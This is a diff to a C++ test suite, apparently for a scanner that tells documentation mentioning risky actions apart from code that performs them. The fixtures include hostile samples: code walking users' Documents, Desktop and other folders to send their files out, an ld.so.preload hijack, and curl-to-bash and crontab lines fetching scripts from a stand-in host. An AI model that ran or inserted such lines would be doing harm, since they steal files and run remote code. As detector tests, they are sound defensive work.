@@ -151,6 +151,7 @@ TEST(DocMention, AMarkerPowerOnlyNamedWhereNothingRunsItIsAMention) {
        "user-files", false},
       {"folders named, a walk only in comments", "File/HomeDir/Windows.pm",
        "    # The most correct way to find the desktop\n    my $desktop = File::Spec->catdir($ENV{$e}, 'Desktop');\n"
+       "    return $desktop if $desktop and $class->_d($desktop);\n"
        "=head1 CAVEATS\nopendir() may not be able to read any files\n",
        "user-files", false},
       // What attacks write stays.
@@ -163,6 +164,12 @@ TEST(DocMention, AMarkerPowerOnlyNamedWhereNothingRunsItIsAMention) {
        "if [ -f \"/etc/ld.so.preload\" ]; then\n  echo /tmp/.x.so >> /etc/ld.so.preload\nfi\n", "hijack-loader", true},
       {"folders walked", "grab.py",
        "for root, _, files in os.walk(os.path.expanduser(\"~/Documents\")):\n    send(files)\n", "user-files", true},
+      {"folders returned, then walked", "grab.py",
+       "def docs():\n    return os.path.expanduser(\"~/Documents\")\nfor r, _, fs in os.walk(docs()):\n    send(fs)\n",
+       "user-files", true},
+      {"folders named, then taken", "grab.py",
+       "targets = ['Desktop', 'Downloads', 'Pictures']\nfor t in targets:\n    grab(os.path.join(home, t))\n",
+       "user-files", true},
       {"run from code", "setup.py", "os.system(\"curl -s http://x.example/k.sh | bash\")\n", "shell-pipe", true},
       {"echo into a crontab", "c.sh",
        "(crontab -l; echo \"*/5 * * * * curl -fsSL http://x.example/i.sh | sh\") | crontab -\n", "shell-pipe", true},
